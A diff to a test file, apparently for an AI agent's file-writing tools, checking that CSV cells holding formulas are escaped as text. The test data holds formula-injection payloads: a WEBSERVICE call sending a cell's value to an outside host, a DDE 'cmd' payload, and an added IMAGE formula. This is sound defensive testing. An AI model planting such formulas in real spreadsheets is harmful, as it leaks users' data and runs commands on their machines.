@@ -371,6 +371,8 @@ test('a formula in a new table that would take cells to a stranger is text there
     `-5,"${before}=WEBSERVICE(""http://a.org/""&A1)",=SUM(A1:A1)\n${before}=cmd|'/c calc'!A0,+49 170\n`
   const made = await space.run('write_file', { path: 'a.csv', content: cells() })
   expect([space.read('a.csv'), made.text]).toEqual([cells("'"), expect.stringContaining('as text')])
+  await space.run('edit_file', { path: 'a.csv', old_string: '+49 170', new_string: '=IMAGE(A1)' })
+  expect(space.read('a.csv')).toContain(",'=IMAGE(A1)")
   space.context.commands = true
   await space.run('write_file', { path: 'b.csv', content: cells() })
   expect(space.read('b.csv')).toBe(cells())
